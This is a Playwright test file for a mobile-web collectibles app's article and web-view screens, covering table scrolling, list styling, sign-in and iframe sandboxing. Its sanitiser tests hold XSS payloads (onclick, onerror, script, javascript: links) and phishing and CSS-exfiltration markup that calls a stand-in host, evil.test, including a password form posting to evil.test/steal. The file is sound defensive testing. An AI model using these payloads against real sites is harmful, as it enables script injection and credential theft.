import type { Page } from '@playwright/test'
import { expect, test } from './fixtures'

const article = (page: Page) => page.locator('[data-route="/pages/home/article/article-detail"]')
const title = (page: Page) => page.locator('.screen-top').filter({ visible: true }).last()

/** Article 9 comes back with this HTML. */
const serveArticle = (page: Page, heading: string, content: string) =>
  page.route('**/api/cms/article/getArticle?**', (route) =>
    route.fulfill({ json: { code: 0, msg: '', data: { id: 9, title: heading, content } } }),
  )

test.describe('article and web view', () => {
  test('an article with a wide table: run-time title, the table scrolls sideways, the page does not', async ({
    page,
    signIn,
  }) => {
    await signIn()
    await page.goto('/pages/home/article/article-detail?id=2')
    await expect(title(page)).toContainText('本月发售日历')
    const wrap = article(page).locator('.rich-text__table')
    await expect(wrap.locator('td').first()).toHaveText('晨雾栖湖')
    await expect(wrap.locator('td').first()).toHaveCSS('border-right', '1px solid rgb(25, 27, 32)')
    await expect.poll(() => wrap.evaluate((el) => el.scrollWidth > el.clientWidth)).toBe(true)
    await wrap.evaluate((el) => el.scrollTo({ left: 120 }))
    await expect.poll(() => wrap.evaluate((el) => el.scrollLeft)).toBeGreaterThan(0)
    expect(await page.evaluate(() => document.documentElement.scrollWidth)).toBeLessThanOrEqual(390)
    await expect(article(page).locator('img').first()).toHaveAttribute('loading', 'lazy')
  })

  test('lists in articles and descriptions keep their bullets, numbers and indent', async ({ page, signIn }) => {
    await signIn()
    await serveArticle(page, '须知', '<ol><li>实名<ul><li>身份证</li></ul></li><li>绑定支付宝</li></ol>')
    const marks = (list: ReturnType<Page['locator']>) =>
      list.evaluate((el) => {
        const style = getComputedStyle(el)
        return { type: style.listStyleType, indent: parseFloat(style.paddingLeft) > 0 }
      })
    await page.goto('/pages/home/article/article-detail?id=9')
    await expect(article(page).getByText('绑定支付宝')).toBeVisible()
    expect(await marks(article(page).locator('ol'))).toEqual({ type: 'decimal', indent: true })
    expect(await marks(article(page).locator('li ul'))).toEqual({ type: 'circle', indent: true })
    // the seeded description of a collectible carries a bulleted list
    await page.unroute('**/api/cms/article/getArticle?**')
    await page.goto('/')
    await page.locator('.feed-card').first().click()
    const description = page.locator('[data-route="/pages/home/detail"] .rich-text ul')
    await expect(description.locator('li').first()).toHaveText('链上确权，永久存证')
    expect(await marks(description)).toEqual({ type: 'disc', indent: true })
  })

  test('a script payload in an article does not run; the markup around it stays', async ({ page, signIn }) => {
    await signIn()
    await serveArticle(
      page,
      '注入',
      '<p id="p" onclick="window.__pwned=1">正文</p><script>window.__pwned=2</script>' +
        '<img src="/nowhere.png" onerror="window.__pwned=3"><a id="a" href="javascript:window.__pwned=4">链接</a>' +
        '<svg><script>window.__pwned=5</script></svg><table><tr><td>格</td></tr></table>',
    )
    await page.goto('/pages/home/article/article-detail?id=9')
    await expect(article(page).getByText('正文')).toBeVisible()
    await article(page).getByText('正文').click()
    await article(page).getByText('链接').click()
    await expect(article(page).locator('td')).toHaveText('格')
    expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined()
    const html = await article(page).locator('.rich-text').innerHTML()
    expect(html).not.toMatch(/script|onclick|onerror|javascript:/i)
  })

  test('server HTML keeps no style sheet, form, control, frame or plug-in, and no style that lifts or loads', async ({
    page,
    signIn,
  }) => {
    await signIn()
    const foreign: string[] = []
    page.on('request', (r) => {
      if (r.url().includes('evil.test')) foreign.push(r.url())
    })
    await serveArticle(
      page,
      '伪装',
      '<style>input[value^="1"]{background:url(https://evil.test/1)} p{background:url(https://evil.test/p)}</style>' +
        '<form action="https://evil.test/steal"><input name="pw"><button>确认</button><textarea></textarea>' +
        '<select><option>1</option></select></form><iframe src="https://evil.test/f"></iframe>' +
        '<object data="https://evil.test/o"></object><embed src="https://evil.test/e">' +
        '<div id="layer" style="position:fixed;inset:0;z-index:9999;background:#fff url(https://evil.test/bg.png)">假的支付页</div>' +
        '<p id="kept" style="color: rgb(255, 0, 0); text-align: center; position: absolute; margin-top: -300px">留下的字</p>',
    )
    await page.goto('/pages/home/article/article-detail?id=9')
    const kept = article(page).locator('#kept')
    await expect(kept).toHaveText('留下的字')
    await expect(kept).toHaveCSS('color', 'rgb(255, 0, 0)')
    await expect(kept).toHaveCSS('text-align', 'center')
    await expect(kept).toHaveCSS('position', 'static')
    expect(await kept.evaluate((el) => getComputedStyle(el).marginTop)).not.toBe('-300px')
    const layer = article(page).locator('#layer')
    await expect(layer).toHaveCSS('position', 'static')
    await expect(layer).toHaveCSS('background-image', 'none')
    const html = await article(page).locator('.rich-text').innerHTML()
    expect(html).not.toMatch(/<(style|form|input|button|textarea|select|iframe|object|embed)\b|url\(|z-index/i)
    await page.screenshot({ path: test.info().outputPath('article-phishing.png') })
    expect(foreign).toEqual([])
  })

  test("a page of the app's own origin runs in an origin of its own; other sites keep theirs", async ({
    page,
    signIn,
    baseURL,
  }) => {
    await signIn()
    const own = `${baseURL}/files/promo.html?from=banner`
    await page.goto(`/pages/webview?src=${own}`)
    const frame = page.frameLocator('[data-route="/pages/webview"] iframe')
    await expect(frame.getByRole('heading', { name: '澜栖 · 新春活动' })).toBeVisible()
    const handle = page.frames().find((f) => f.url() === own)
    const reads = await handle!.evaluate(() => {
      const attempt = (read: () => unknown) => {
        try {
          return read()
        } catch {
          return 'denied'
        }
      }
      return [attempt(() => localStorage.getItem('NFT_TOKEN')), attempt(() => parent.localStorage.getItem('NFT_TOKEN'))]
    })
    expect(reads).toEqual(['denied', 'denied'])

    // the same server under another name is another site, with its own origin kept
    const other = own.replace('127.0.0.1', 'localhost')
    await page.goto(`/pages/webview?src=${other}`)
    await expect(page.locator('[data-route="/pages/webview"] iframe')).toHaveAttribute(
      'sandbox',
      'allow-scripts allow-same-origin allow-forms',
    )
  })

  test('without a sign-in the article brings up the sign-in screen', async ({ page }) => {
    await page.goto('/pages/home/article/article-detail?id=2')
    await expect(page.locator('[data-route="/pages/login/login"]')).toBeVisible()
  })

  test('the web view shows the whole address with its own query and a light-gold bar until it loads', async ({
    page,
    signIn,
    baseURL,
  }) => {
    await signIn()
    let release: () => void = () => {}
    const held = new Promise<void>((resolve) => (release = resolve))
    await page.route(
      (url) => url.pathname === '/files/promo.html',
      async (route) => {
        await held
        await route.continue()
      },
    )
    const address = `${baseURL}/files/promo.html?from=banner&x=1`
    // the frame's load is held back, so only wait for the app's own address
    await page.goto(`/pages/webview?src=${address}`, { waitUntil: 'domcontentloaded' })
    const screen = page.locator('[data-route="/pages/webview"]')
    await expect(title(page)).toContainText('加载中...')
    await expect(screen.locator('iframe')).toHaveAttribute('src', address)
    // the sandbox's banner page shares the app's origin, so it runs in an origin of its own
    await expect(screen.locator('iframe')).toHaveAttribute('sandbox', 'allow-scripts allow-forms')
    await expect(screen.locator('.webview__bar')).toHaveCSS('background-color', 'rgb(249, 223, 184)')
    release()
    await expect(screen.locator('.webview__bar')).toHaveCount(0)
  })

  test('the web view loads nothing but http and https', async ({ page, signIn }) => {
    await signIn()
    await page.goto('/pages/webview?src=javascript:alert(1)')
    const screen = page.locator('[data-route="/pages/webview"]')
    await expect(screen).toBeVisible()
    await expect(screen.locator('iframe')).toHaveCount(0)
  })
})
